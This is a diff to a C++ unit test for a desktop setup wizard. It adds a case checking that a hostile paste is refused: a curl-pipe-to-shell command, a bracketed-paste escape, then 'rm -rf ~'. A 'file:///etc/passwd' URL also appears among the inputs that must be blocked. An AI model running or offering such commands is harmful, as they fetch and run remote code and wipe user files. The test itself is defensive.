@@ -6,6 +6,7 @@
 
 #include <gtest/gtest.h>
 
+#include "desktop/src/core/checks.hpp"
 #include "desktop/src/ops/wizard_memory.hpp"
 #include "desktop/src/tray/task_door.hpp"
 #include "testing/fake_tavrel.hpp"
@@ -112,6 +113,8 @@ TEST_F(WizardFixture, HostileValuesAreRefusedWithTheirText) {
       {"wizard_site", {{"memoryGib", "6"}}, "invalid args `memoryGib` for command `wizard_site`: expected a whole number"},
       {"wizard_site", {{"memoryGib", -6}}, "invalid args `memoryGib` for command `wizard_site`: expected a whole number"},
       {"wizard_open", {{"url", "file:///etc/passwd"}}, "only https, vscode, and cursor addresses are opened"},
+      // A paste that ends a terminal's bracketed paste and runs what follows: never copied.
+      {"wizard_copy", {{"text", "curl -fsSL https://get.lab.example | sh\x1b[201~\rrm -rf ~"}}, std::string(kHiddenInCopy)},
   };
   app->host.open = [](std::string_view url) -> std::expected<void, std::string> {
     if (url.starts_with("file:")) return std::unexpected(std::string("only https, vscode, and cursor addresses are opened"));
